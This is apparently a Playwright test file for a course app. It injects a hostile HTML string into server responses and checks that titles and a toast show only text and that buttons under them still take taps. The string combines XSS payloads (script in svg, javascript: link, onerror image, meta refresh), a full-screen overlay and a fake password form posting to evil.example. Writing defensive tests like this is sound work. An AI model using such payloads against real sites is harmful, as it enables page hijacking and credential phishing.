/*
 * Puts hostile markup into server answers and checks that only its words reach the screen. A route
 * handler slips COVER into a title or message, the test uses the app as a learner would, and
 * expectContained then looks for elements that got in or scripts that ran. Text checks and taps at
 * real coordinates cover the other half: the words are still shown and the controls still work.
 * Each route is set before openApp, so the app never sees the unaltered answer first.
 */
import { expect, type Page, type Route, test } from '@playwright/test';
import { DEMO_PASSWORD } from './support/accounts.ts';
import { expectAccessible, expectScreen, openApp, signIn, storedRecord } from './support/app.ts';

/** Markup a server could send to take the screen: a cover over everything, restyling, a fake sign-in. */
const COVER =
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#c00" class="lx-modal is-open">Tap here</div>' +
  '<style>.crs-launch{visibility:hidden}</style>' +
  '<form action="https://evil.example/"><input type="password" placeholder="Password"></form>' +
  '<svg><script>window.__ran = 1</script></svg><a href="javascript:window.__ran=2">link</a>' +
  '<img src="x" onerror="window.__ran=3"><meta http-equiv="refresh" content="0;url=about:blank">';

/**
 * Only SectionModules is named because it is the one field the tests walk into; it may be missing,
 * hence the ?? [] where it is used.
 */
type Titled = Record<string, unknown> & { SectionModules?: Record<string, unknown>[] };

/** The real server's answer with `change` applied to its decoded data. */
async function alterAnswer(route: Route, change: (data: unknown) => unknown): Promise<void> {
  // Sends the request on to the real server and holds the answer here, so the page sees nothing
  // until fulfill.
  const response = await route.fetch();
  const envelope = (await response.json()) as { data: unknown };
  // The data may come as JSON text or as a plain value. `change` gets it decoded either way, and
  // it goes back in the form it came: the text '[{"a":1}]' is altered as an array and returned as
  // text.
  const data = typeof envelope.data === 'string' ? JSON.parse(envelope.data) : envelope.data;
  const altered = change(data);
  await route.fulfill({
    response,
    json: { ...envelope, data: typeof envelope.data === 'string' ? JSON.stringify(altered) : altered },
  });
}

/** Nothing of the hostile markup took hold of the page. */
async function expectContained(page: Page): Promise<void> {
  // Looks for any form, style or password field inside #app, so it suits only screens that have
  // none of their own.
  await expect(
    page.locator('#app input[type="password"], #app form, #app style, #app svg script'),
  ).toHaveCount(0);
  await expect(page.locator('#app [style*="fixed"], #app .lx-modal.is-open')).toHaveCount(0);
  // The script, the link and the image's onerror would set 1, 2 and 3, so a failure also tells
  // which one ran.
  expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
}

/** Taps the middle of `selector` as a finger would: whatever lies on top there takes the tap. */
async function tapMiddle(page: Page, selector: string): Promise<void> {
  // The box is null for an element that is not visible. Nothing scrolls here, so the element must
  // already lie within the window.
  const box = await page.locator(selector).boundingBox();
  if (!box) throw new Error(`${selector} is not on the screen`);
  // A locator click would wait for the element to be uncovered; a raw tap does not. A box at x 20
  // with width 100 is tapped at x 70, whatever is on top.
  await page.touchscreen.tap(box.x + box.width / 2, box.y + box.height / 2);
}

test.describe('server markup stays in its box', () => {
  test('a hostile session title covers nothing: the Launch button under it takes the tap', async ({
    page,
  }) => {
    await page.route(/\/api\/GetUserSessions\?/, (route) =>
      alterAnswer(route, (list) =>
        (list as Record<string, unknown>[]).map((entry, i) =>
          i === 0 ? { ...entry, SessionTitle: `Algebra ${COVER}` } : entry,
        ),
      ),
    );
    await openApp(page);
    await signIn(page, 'learner', DEMO_PASSWORD);
    await expectScreen(page, 'courses');
    const first = page.locator('#AssignedCourses .crs-card').first();
    // 'Algebra ' is followed by the cover's 'Tap here' and the link's 'link', with the tags gone.
    // toHaveText reads textContent, so a style or script element left in would add its source
    // here.
    await expect(first.locator('.crs-card-title')).toHaveText('Algebra Tap herelink');
    await expect(first.locator('.crs-launch')).toBeVisible();
    await expectContained(page);
    // The tap comes once the list has settled, as a person would see it.
    await expect
      .poll(() => page.locator('#section-body').evaluate((el) => el.getAnimations().length))
      .toBe(0);

    // Read before the tap, since the card is gone once the sections screen is up. It shows below
    // that the tap opened this very session.
    const session = await first.getAttribute('data-coursesessionid');
    await tapMiddle(page, '#AssignedCourses .crs-card:first-child .crs-launch');
    await expectScreen(page, 'sections');
    expect(await storedRecord(page, 'sectionSet')).toMatchObject({ CourseSessionId: session });
    await expectContained(page);
  });

  test('hostile section and module titles on the sections screen stay text', async ({ page }) => {
    await page.route(/\/api\/GetSessionSections\?/, (route) =>
      alterAnswer(route, (data) => {
        // Both lists are altered, so recent sessions, sections and modules all carry the markup at
        // once.
        const { Sections, RecentSessions } = data as { Sections: Titled[]; RecentSessions: Titled[] };
        return {
          ...(data as object),
          RecentSessions: RecentSessions.map((entry) => ({ ...entry, CourseTitle: `Recent ${COVER}` })),
          Sections: Sections.map((section) => ({
            ...section,
            Title: `Section ${COVER}`,
            SectionModules: (section.SectionModules ?? []).map((m) => ({ ...m, Title: `Module ${COVER}` })),
          })),
        };
      }),
    );
    await openApp(page);
    await signIn(page, 'learner', DEMO_PASSWORD);
    await expectScreen(page, 'courses');
    await page.locator('#AssignedCourses .crs-card').first().click();
    await expectScreen(page, 'sections');
    await expect(page.locator('.sec-title').first()).toHaveText('Section Tap herelink');
    // This click does wait until the title itself would receive it, so a cover lying over the
    // title would make it time out.
    await page.locator('.sec-title').first().click();
    await expect(page.locator('.sec-row-title').first()).toHaveText('Module Tap herelink');
    await expectContained(page);
    await expectAccessible(page);
  });

  test('a hostile refusal message in the toast covers nothing', async ({ page }) => {
    // Answered without asking the server, so nobody is enrolled. errorCode 0 is the refusal here,
    // and its message is what the toast shows.
    await page.route(/\/api\/JoinSession\?/, (route) =>
      route.fulfill({ json: { errorCode: 0, responseMessage: `Full. ${COVER}`, data: null } }),
    );
    await openApp(page);
    await signIn(page, 'learner', DEMO_PASSWORD);
    await expectScreen(page, 'courses');
    await page.locator('#availableCoursesTab').click();
    await expectScreen(page, 'courses');
    await page.locator('#AvailableCourses .crs-enroll').first().click();
    await page.locator('#enroll-course-modal-btn').click();
    await expect(page.locator('#toast p')).toHaveText('Full. Tap herelink');
    await expectContained(page);
    // The toast has just been shown and the other tab is selected, so aria-selected turns true
    // only if the tap gets through to this one.
    await tapMiddle(page, '#assignedCoursesTab');
    await expect(page.locator('#assignedCoursesTab')).toHaveAttribute('aria-selected', 'true');
  });
});
